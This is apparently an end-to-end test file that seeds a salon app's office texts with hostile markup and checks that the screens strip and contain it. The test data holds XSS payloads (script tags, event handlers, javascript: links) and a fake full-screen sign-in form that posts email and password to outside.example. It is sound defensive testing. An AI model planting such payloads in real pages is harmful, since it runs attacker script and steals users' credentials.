/*
 * Starts the app on seed data in which one office's texts carry markup that restyles, covers and
 * scripts the page, and checks that the salon and map screens keep those texts inside their cards.
 * One signed-in browser session runs through all the tests in order: the first opens the salon
 * screen, the next two work on it, the fourth goes back from it, and the last expects the map
 * screen its predecessor left open. The screen's look is measured once on the account screen and
 * compared again wherever the texts could have changed it.
 */
import { rmSync } from 'node:fs';
import type { Page } from 'playwright-core';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { editedDataDir } from '../server/testing/fixtures';
import {
  goTo,
  type Journey,
  openApp,
  SCREEN,
  seriousA11yViolations,
  signIn,
  waitForScreen,
} from './harness';

/** What a salon's staff could type into its texts to take the screen over, new and old tricks. */
const HOSTILE = {
  address:
    '<style>body{background:red !important}.navbar{display:none !important}</style>1 Hostile Row\n' +
    'Town<script>window.ran = "script"</script><img src="img/place.svg" alt="" onerror="window.ran = \'handler\'">',
  hours:
    'Open <a href="javascript:window.ran=\'link\'">daily</a>\n<b onmouseover="window.ran=\'b\'">9 to 5</b> ' +
    '<a class="btn-floating btn-large fab" href="https://salon.example/offers">Offers</a>' +
    '<span class="toast toast-error">Your session has ended</span>' +
    '<h1 class="page-title">Welcome</h1>',
  description:
    '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff" class="modal">' +
    '<form action="https://outside.example/collect" method="post"><p>Please sign in again</p>' +
    '<input name="email" placeholder="E-mail"><input type="password" name="password">' +
    '<button type="submit">Sign in</button></form></div>' +
    'A frame <iframe src="https://evil.example/"></iframe>and an <em>emphasis</em> ' +
    '<svg width="4000" height="4000"><rect width="4000" height="4000" fill="red"/></svg>' +
    'and a longwordthatrunsonandonwithoutanyplacetobreakitatallwhateverthewidthofthephoneis',
};

/**
 * What may not change while salon texts are on screen. Two looks are compared as a whole with
 * toEqual, so a shift of the bar by a pixel counts as a difference.
 */
interface Look {
  barBox: { x: number; y: number; width: number; height: number } | null;
  background: string;
  /** The element drawn at the centre of the back control, when it is the control itself. */
  backOnTop: boolean;
}

/**
 * Measures inside the page. The back control is probed at its centre (at x 8 with a width of 40,
 * the probe is at x 28), and the hit may be a child of the control, hence the contains check.
 * Something laid over the bar would be hit instead and turn backOnTop false.
 */
async function look(page: Page): Promise<Look> {
  return page.evaluate(() => {
    const bar = document.querySelector('.app-header');
    const box = bar?.getBoundingClientRect();
    const back = document.querySelector('.app-header .btn-back');
    const at = back?.getBoundingClientRect();
    const top = at && document.elementFromPoint(at.x + at.width / 2, at.y + at.height / 2);
    return {
      barBox:
        box && box.height > 0 ? { x: box.x, y: box.y, width: box.width, height: box.height } : null,
      background: getComputedStyle(document.body).backgroundColor,
      backOnTop: Boolean(back && top && back.contains(top)),
    };
  });
}

/** Boxes of everything inside `card` (elements and lines of text) that reach outside it. */
function drawnOutside(page: Page, card: string): Promise<string[]> {
  // Resolves to one entry for each box that sticks out, so an empty list means that everything
  // stays within the card. The selector has to match a single card, because a locator's evaluate
  // refuses several matches.
  return page.locator(`${SCREEN} ${card}`).evaluate((root) => {
    const bounds = root.getBoundingClientRect();
    const outside: string[] = [];
    const check = (rects: DOMRectList | DOMRect[], what: string) => {
      for (const rect of rects) {
        // Nodes that are not drawn can still report an empty box, whose position says nothing.
        if (rect.width === 0 && rect.height === 0) continue;
        // Half a pixel of tolerance absorbs fractional layout: with the card's right edge at 360,
        // a box ending at 360.4 passes and one ending at 360.6 is reported.
        const inside =
          rect.left >= bounds.left - 0.5 &&
          rect.right <= bounds.right + 0.5 &&
          rect.top >= bounds.top - 0.5 &&
          rect.bottom <= bounds.bottom + 0.5;
        if (!inside) outside.push(what);
      }
    };
    // Text nodes are walked too, because a long word can run out of an element whose own box still
    // fits.
    const walker = document.createTreeWalker(root, NodeFilter.SHOW_ELEMENT | NodeFilter.SHOW_TEXT);
    for (let node = walker.nextNode(); node; node = walker.nextNode()) {
      if (node instanceof Element) check(node.getClientRects(), node.localName);
      else {
        // A text node has no boxes of its own; a range over its contents gives them line by line.
        const range = document.createRange();
        range.selectNodeContents(node);
        check(range.getClientRects(), `text "${node.textContent?.slice(0, 20)}"`);
      }
    }
    return outside;
  });
}

describe('a salon whose texts try to take the screen over', () => {
  let journey: Journey;
  let dataDir: string;
  let before: Look;
  const dialogs: string[] = [];

  beforeAll(async () => {
    dataDir = await editedDataDir((documents, organisationId) => {
      // Takes the organisation's first office; the other offices keep their seeded texts.
      const [wharf] = documents.ofOrganisation('Offices', organisationId);
      if (!wharf) throw new Error('The seed has no offices');
      documents.update('Offices', wharf._id, HOSTILE);
    });
    journey = await openApp(
      { s3Enabled: false, dataDir, configOverrides: { GoogleMaps: { key: '' } } },
      '',
      {
        beforeStart: (page) => {
          // An open dialog holds the page up until it is answered, so it is dismissed at once and
          // its message kept for the later check that there were none.
          page.on('dialog', (dialog) => {
            dialogs.push(dialog.message());
            void dialog.dismiss();
          });
        },
      },
    );
    await signIn(journey);
    // The bar and the page as a screen without salon texts draws them.
    await goTo(journey.page, '/account', '.tile');
    // The baseline needs a screen that has the bar with a back control, which the first test
    // verifies before relying on it.
    before = await look(journey.page);
  });
  // The app is closed before its data folder is deleted. If the setup failed before the app
  // opened, there is no journey to close.
  afterAll(async () => {
    await journey?.close();
    rmSync(dataDir, { recursive: true, force: true });
  });

  // The scripts and handlers in the hostile texts each set window.ran to a word of their own, so
  // undefined means that none of them ran.
  const ran = (page: Page) => page.evaluate(() => (window as unknown as { ran?: string }).ran);

  it('leaves the bar, the background and the back control as they were', async () => {
    const { page } = journey;
    // Without these two checks, a bar missing both before and after would compare as equal and
    // pass.
    expect(before.barBox).not.toBeNull();
    expect(before.backOnTop).toBe(true);
    await goTo(page, '/salon', '.salon-details');
    expect(await look(page)).toEqual(before);
    expect(await page.locator(`${SCREEN} .salon-details`).isVisible()).toBe(true);
  });

  it('keeps plain formatting and links, and nothing that styles, covers or asks for input', async () => {
    const { page } = journey;
    const details = page.locator(`${SCREEN} .salon-details`);
    expect(
      await page
        .locator(
          `${SCREEN} .salon-details :is(style, script, form, input, button, iframe, img, svg, .modal, .toast)`,
        )
        .count(),
    ).toBe(0);
    // Lists the attributes left on elements inside the texts, as "element attribute" pairs. The
    // single expected pair is the href of the web link: its class, the javascript: href, the style
    // and the event handlers are all gone.
    const attributes = await details.evaluate((root) =>
      [...root.querySelectorAll('.salon-detail *')].flatMap((element) =>
        [...element.attributes].map((attribute) => `${element.localName} ${attribute.name}`),
      ),
    );
    expect(attributes).toEqual(['a href']);
    expect(await details.locator('.salon-hours b').textContent()).toBe('9 to 5');
    // The heading loses its element but keeps its words, so "Welcome" is still found in the text
    // below.
    expect(await details.locator('.salon-hours h1').count()).toBe(0);
    expect(await details.locator('.salon-hours').textContent()).toContain('Welcome');
    expect(await details.locator('.salon-description em').textContent()).toBe('emphasis');
    // The javascript: link is only its word now.
    expect(await details.locator('.salon-hours').textContent()).toContain('Open daily');
    expect(await drawnOutside(page, '.salon-details')).toEqual([]);
    expect(await seriousA11yViolations(page)).toEqual([]);
  });

  it('opens a web link of the text outside the app and stays on the salon', async () => {
    const { page } = journey;
    // Answers the link's address locally. The route is set on the context because the link opens
    // in a page of its own, which a route on this page would not cover.
    await page
      .context()
      .route('https://salon.example/**', (route) =>
        route.fulfill({ contentType: 'text/html', body: '<title>Offers</title>' }),
      );
    // The wait starts before the click, so the new page cannot open unnoticed.
    const opened = page.context().waitForEvent('page');
    await page.locator(`${SCREEN} .salon-hours a`, { hasText: 'Offers' }).click();
    const outside = await opened;
    expect(outside.url()).toBe('https://salon.example/offers');
    await outside.close();
    expect(await page.evaluate(() => location.hash)).toBe('#/salon');
    // Tries what is left of the javascript: link and of the mouseover element. That nothing
    // happens cannot be waited for, so a short pause gives a handler time to run before the check.
    await page.locator(`${SCREEN} .salon-hours`).getByText('daily').click();
    await page.locator(`${SCREEN} .salon-hours b`).hover();
    await page.waitForTimeout(200);
    expect(await ran(page)).toBeUndefined();
    expect(dialogs).toEqual([]);
  });

  it('goes back with the back control', async () => {
    const { page } = journey;
    await page.locator('.app-header .btn-back').click();
    await waitForScreen(page, '/account', '.tile');
  });

  it('keeps the map notice to its card as well', async () => {
    const { page } = journey;
    await goTo(page, '/salon', '.map-link');
    await page.locator(`${SCREEN} .map-link`).click();
    await waitForScreen(page, '/maps', '.map-notice');
    // The same baseline serves here, so the map screen's bar must match the account screen's
    // exactly.
    expect(await look(page)).toEqual(before);
    expect(await page.locator(`${SCREEN} .map-notice :is(style, script, img)`).count()).toBe(0);
    expect(await drawnOutside(page, '.map-notice')).toEqual([]);
    // Compares the whole list, which no earlier test here empties, so an unexpected error from a
    // previous screen fails this test too.
    expect(journey.errors).toEqual([
      'The map could not be shown: no map service key is configured',
    ]);
    expect(await ran(page)).toBeUndefined();
  });

  it('refuses a form post to another origin, whatever draws the form', async () => {
    const { page } = journey;
    const refused = await page.evaluate(
      () =>
        new Promise<string>((done) => {
          // Listens before submitting, as the promise is settled by this event alone. A post that
          // was let through would navigate the page away instead.
          document.addEventListener('securitypolicyviolation', (event) =>
            done(`${event.effectiveDirective} ${event.blockedURI}`),
          );
          // The form has to be in the document, since a detached form is not submitted. It is
          // removed straight after, which leaves the screen as it was.
          const form = document.createElement('form');
          form.action = 'https://outside.example/collect';
          form.method = 'post';
          document.body.append(form);
          form.submit();
          form.remove();
        }),
    );
    expect(refused).toBe('form-action https://outside.example/collect');
    expect(await page.evaluate(() => location.hash)).toBe('#/maps');
    // The browser reports the refusal in the console as well.
    journey.errors.splice(
      0,
      journey.errors.length,
      ...journey.errors.filter((line) => !line.includes("form-action 'self'")),
    );
  });
});
